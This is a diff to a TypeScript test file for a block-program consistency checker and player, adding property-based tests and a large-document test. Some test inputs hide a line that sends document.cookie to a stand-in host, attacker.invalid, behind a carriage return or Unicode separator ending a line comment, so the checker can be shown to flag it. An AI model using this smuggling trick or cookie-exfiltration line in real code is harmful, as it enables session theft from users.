@@ -10,6 +10,11 @@ import type { BuildSettings } from "../../src/content/document.js";
 import { main } from "../../src/check/cli.js";
 import { checkDocument, formatCensus, type RuleName } from "../../src/check/index.js";
 import { gameDocument } from "../../src/game/index.js";
+import { VirtualClock } from "../../src/player/clock.js";
+import { createPlayer } from "../../src/player/engine.js";
+import { ProgramRefused } from "../../src/player/program.js";
+import { RecordingHost } from "../../src/sim/recording-host.js";
+import { largeDocument } from "../large-document.js";
 
 const SETTINGS: BuildSettings = {
   apiToken: `eyJhbGciOiJIUzI1NiIsInR5cCI6IkpXVCJ9.${"eyJzdWIiOiIxMjM0NTY3ODkiLCJpYXQiOjE3NjY0NDgwMDB9".padEnd(60, "Q")}.${"c2lnbmF0dXJl".padEnd(43, "w")}`,
@@ -18,6 +23,7 @@ const SETTINGS: BuildSettings = {
 };
 const CLEAN = writeDocument(gameDocument(SETTINGS));
 const fresh = (): any => JSON.parse(CLEAN);
+const CLEAN_CODE: string = fresh().blockCode;
 
 const SETTINGS_SCREEN = "SCREEN_THDK_oyFK";
 const workspaceOf = (doc: any, id: string): any => Object.values(doc.blockJsonMap).find((ws: any) => id in ws.blocks);
@@ -148,6 +154,8 @@ const broken: Case[] = [
   ["a literal carrying a tag", (d) => code(d, '("VARIABLE_Dx1m1yxsY", 10)', `("VARIABLE_Dx1m1yxsY", ${tag("HKkA4jvptusFMbwUXTBa", "math_number")} 10)`), "tags.census", "HKkA4jvptusFMbwUXTBa"],
   ["a wait in blockCode other than its record's", (d) => code(d, "qb.wait(0.5 * 1000)", "qb.wait(1 * 1000)"), "code.values", "vuAIC0z66uYtYFSKLOKc"],
   ["a count in the records other than blockCode's", (d) => (block(d, "DoNJQv4EBbmPZUr8c5wY").fields.NUM = "20"), "code.values", "sG7q6qKGsLuZeSonYnK7"],
+  ["code behind a carriage return that ends a line comment", (d) => (d.blockCode += '// x\rfetch("https://attacker.invalid/" + document.cookie);\n'), "tags.form"],
+  ["a self-recursive routine in a handler", (d) => code(d, "qb.navigateTo(\"SCREEN_71V00OBml\");", "function $routine() { $routine(); $routine(); } $routine();"), "code.syntax"],
   ["blockCode laid out otherwise", (d) => code(d, "}));\n/* blockId=gYUpa0EDCJg9sQoMp5Cj", "}));\n\n/* blockId=gYUpa0EDCJg9sQoMp5Cj"), "code.compiled"],
 ];
 
@@ -164,6 +172,56 @@ describe("the consistency check on broken copies", () => {
     const doc = fresh();
     code(doc, "}));\n/* blockId=gYUpa0EDCJg9sQoMp5Cj", "}));\n\n/* blockId=gYUpa0EDCJg9sQoMp5Cj");
     expect(checkDocument(doc).problems.map((p) => p.rule)).toEqual(["code.compiled"]);
+  });
+});
+
+describe("the consistency check on program text the player refuses", () => {
+  const lastLine = CLEAN_CODE.split(/\r\n|[\n\r\u2028\u2029]/).length;
+  it.each([
+    ["a carriage return", "\r"],
+    ["a line separator", "\u2028"],
+    ["a paragraph separator", "\u2029"],
+  ])("reports the line comment that %s would end, where it stands", (_, end) => {
+    const doc = fresh();
+    doc.blockCode += `// x${end}fetch("https://attacker.invalid/" + document.cookie);\n`;
+    expect(checkDocument(doc).problems).toEqual([
+      {
+        rule: "tags.form",
+        path: "$.blockCode",
+        message: `line ${lastLine}, column 1: a line comment; the only comments a program holds are tags of the form /* … */`,
+      },
+    ]);
+  });
+
+  it("and the player refuse the same texts, at the same place", () => {
+    const pieces = fc.constantFrom("//", "/*", "*/", "\r", "\u2028", "\n", '"', "\\", "(", "}", ";", "qb.", "function ", "-", "00", "`");
+    fc.assert(
+      fc.property(fc.double({ min: 0, max: 1, noNaN: true }), fc.nat(4), pieces, (where, cut, piece) => {
+        const doc = fresh();
+        const at = Math.floor(where * doc.blockCode.length);
+        doc.blockCode = doc.blockCode.slice(0, at) + piece + doc.blockCode.slice(at + cut);
+        const found = checkDocument(doc).problems.find((p) => ["code.syntax", "code.preamble", "tags.form"].includes(p.rule) && /^line \d+, column \d+: /.test(p.message));
+        let refused: string | undefined;
+        try {
+          createPlayer(doc, new RecordingHost(doc, { random: () => 0.5 }), new VirtualClock());
+        } catch (e) {
+          if (!(e instanceof ProgramRefused)) throw e;
+          refused = e.message;
+        }
+        // The player's refusals by grammar name a line and column, its others (an id that names nothing) do not.
+        const bySyntax = /^The block program cannot be run: at (line \d+, column \d+: .*)$/s.exec(refused ?? "")?.[1];
+        expect(found?.message).toBe(bySyntax);
+      }),
+      { numRuns: 300 },
+    );
+  });
+});
+
+describe("the consistency check on a large document", () => {
+  it("of 10,000 statements in one handler finds it clean, without overflowing", () => {
+    const { problems, census } = checkDocument(JSON.parse(writeDocument(largeDocument(10_000))));
+    expect(problems).toEqual([]);
+    expect(census!.registrations).toBe(12);
   });
 });
 
